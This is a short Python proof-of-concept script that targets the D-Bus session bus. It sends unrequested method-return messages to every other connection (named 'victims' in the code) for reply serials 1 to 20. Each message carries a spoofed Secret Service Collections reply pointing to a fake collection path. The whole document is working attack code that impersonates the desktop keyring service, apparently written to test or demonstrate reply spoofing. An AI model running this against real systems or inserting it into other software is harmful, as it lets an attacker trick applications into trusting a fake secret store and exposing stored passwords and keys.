#!/usr/bin/python3
"""Sends method returns that nobody asked for: to every other connection on
the session bus except the secret service's (all of them while the bus is
still starting the service), one for each reply serial from 1 to 20, each a variant listing the one collection
"/org/freedesktop/secrets/collection/spoofed" (the shape of the secret
service's Collections property). Ends once the bus has passed them on, and
prints how many connections it sent them to."""
from gi.repository import Gio, GLib

SPOOFED = "/org/freedesktop/secrets/collection/spoofed"


def bus_call(bus, method, args, reply_type):
    return bus.call_sync("org.freedesktop.DBus", "/org/freedesktop/DBus", "org.freedesktop.DBus", method, args,
                         GLib.VariantType(reply_type), Gio.DBusCallFlags.NONE, -1, None).unpack()[0]


bus = Gio.bus_get_sync(Gio.BusType.SESSION, None)
own = bus.get_unique_name()
try:
    service = bus_call(bus, "GetNameOwner", GLib.Variant("(s)", ("org.freedesktop.secrets",)), "(s)")
except GLib.Error:
    service = None  # not running yet
names = bus_call(bus, "ListNames", None, "(as)")
victims = [n for n in names if n.startswith(":") and n not in (own, service)]
for victim in victims:
    for serial in range(1, 21):
        reply = Gio.DBusMessage.new()
        reply.set_message_type(Gio.DBusMessageType.METHOD_RETURN)
        reply.set_destination(victim)
        reply.set_reply_serial(serial)
        reply.set_body(GLib.Variant("(v)", (GLib.Variant("ao", [SPOOFED]),)))
        bus.send_message(reply, Gio.DBusSendMessageFlags.NONE)
# The bus handles a connection's messages in order: once it answers this, it
# has passed on every reply above.
bus_call(bus, "ListNames", None, "(as)")
print(len(victims))
